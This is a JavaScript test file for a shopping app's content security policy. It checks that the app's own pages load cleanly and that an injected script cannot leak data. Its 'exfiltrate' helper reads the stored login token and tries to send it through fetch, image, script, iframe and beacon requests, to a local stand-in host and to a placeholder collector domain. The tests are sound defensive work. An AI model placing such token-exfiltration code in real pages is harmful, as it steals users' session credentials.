// The page's security policy: a script that runs in the page cannot send anything to a foreign host, while the
// app's own screens load everything they need.
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { after, before, beforeEach, describe, test } from 'node:test';
import { DEMO_USER, dialogText, pressDialog, setUp, until, nothingMore } from './support/harness.mjs';

let env;
/** A second local server on another loopback address: the foreign host, counting what reaches it. */
let foreign;
const hits = [];

before(async () => {
  env = await setUp();
  foreign = createServer((req, res) => {
    hits.push(req.url);
    res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'text/plain' });
    res.end('ok');
  });
  await new Promise((resolve) => foreign.listen(0, '127.0.0.2', resolve));
});
after(async () => {
  await env?.tearDown();
  await new Promise((resolve) => foreign?.close(resolve));
});
beforeEach(async () => {
  hits.length = 0;
  await env.reset();
});

const foreignBase = () => `http://127.0.0.2:${foreign.address().port}`;

/** What an injected script tries, each way of sending the stored token out. */
function exfiltrate([base]) {
  const token = JSON.parse(localStorage.getItem('onlineUser') ?? '{}').token ?? 'none';
  const tries = [];
  tries.push(
    fetch(`${base}/fetch?t=${token}`).then(
      () => 'fetch sent',
      () => 'fetch refused',
    ),
  );
  tries.push(
    fetch(`https://collector.vendrova.example/fetch?t=${token}`).then(
      () => 'example fetch sent',
      () => 'example fetch refused',
    ),
  );
  tries.push(
    new Promise((resolve) => {
      const img = new Image();
      img.onload = () => resolve('image sent');
      img.onerror = () => resolve('image refused');
      img.src = `${base}/img?t=${token}`;
    }),
  );
  tries.push(
    new Promise((resolve) => {
      const script = document.createElement('script');
      script.onload = () => resolve('script sent');
      script.onerror = () => resolve('script refused');
      script.src = `${base}/script?t=${token}`;
      document.body.appendChild(script);
    }),
  );
  const frame = document.createElement('iframe');
  frame.src = `${base}/frame?t=${token}`;
  document.body.appendChild(frame);
  // A beacon is queued either way; the policy stops it on its way out.
  navigator.sendBeacon(`${base}/beacon?t=${token}`, token);
  return Promise.all(tries);
}

describe('the content security policy', () => {
  test('keeps an injected script from sending the token to a foreign host', async () => {
    const { page, context, errors } = await env.open({ user: DEMO_USER, hash: '#/cart' });
    await page.locator('page-cart ion-title').waitFor();
    const outcome = await page.evaluate(exfiltrate, [foreignBase()]);
    assert.deepEqual(outcome, ['fetch refused', 'example fetch refused', 'image refused', 'script refused']);
    const blocked = () => errors.filter((e) => e.violation).map((e) => e.violation.directive);
    await until(() => blocked().includes('frame-src'));
    assert.deepEqual([...new Set(blocked())].sort(), ['connect-src', 'frame-src', 'img-src', 'script-src-elem']);
    // What slipped past the policy would only show at the other host: the page is watched a while once idle.
    await nothingMore(page);
    assert.deepEqual(hits, []);
    await context.close();
  });

  test('the same script reaches the foreign host when the policy is bypassed (the check can see a leak)', async () => {
    const context = await env.browser.newContext({ bypassCSP: true });
    const page = await context.newPage();
    await page.goto(env.url + '/#/cart');
    await page.locator('page-cart ion-title').waitFor();
    const outcome = await page.evaluate(exfiltrate, [foreignBase()]);
    assert.equal(outcome[0], 'fetch sent');
    await until(() => hits.some((h) => h.startsWith('/fetch')) && hits.some((h) => h.startsWith('/img')));
    await context.close();
  });

  test('home, item (with its pictures and video), cart and sign-in load with nothing blocked', async () => {
    const item = await env.open({ app: true, storage: { welcome_102: '1' }, hash: '#/itemdetail/12' });
    await item.page.locator('page-itemdetail .price-card').waitFor();
    // The description's picture and video come from the rich text, the patch files from the patch base.
    await until(() =>
      item.page.evaluate(() => {
        const names = performance.getEntriesByType('resource').map((e) => e.name);
        return ['/res/img/desc/12-', '/res/video/12-review.mp4', '/patches/patch.js', '/patches/patch.css'].every(
          (part) => names.some((n) => n.includes(part)),
        );
      }),
    );
    // A refusal has no event here but the error it adds: the page is watched a while once idle.
    await nothingMore(item.page);
    assert.deepEqual(item.errors, []);
    await item.context.close();

    const home = await env.open({});
    await home.page.locator('page-home #home_goods_1').waitFor();
    await until(() =>
      home.page.evaluate(() => [...document.images].filter((i) => i.complete && i.naturalWidth).length > 20),
    );
    await home.page.locator('page-home app-goods-card').first().click();
    await home.page.locator('page-itemdetail .price-card').waitFor();
    await nothingMore(home.page);
    assert.deepEqual(home.errors, []);
    await home.context.close();

    const cart = await env.open({ app: true, storage: { welcome_102: '1' }, hash: '#/cart' });
    const { page } = cart;
    await page.locator('page-cart ion-title').waitFor();
    await page.locator('page-cart ion-button.go').click();
    await pressDialog(page, 'OK');
    await page.locator('page-signin ion-input.tel input').fill('09421234567');
    await page.locator('page-signin ion-input.vcode input').fill('1234');
    await page.locator('page-signin ion-button.sign-in').click();
    assert.equal(await dialogText(page), 'Welcome Back.');
    await page.locator('page-signin').waitFor({ state: 'detached' });
    await nothingMore(page);
    assert.deepEqual(cart.errors, []);
    await cart.context.close();
  });
});
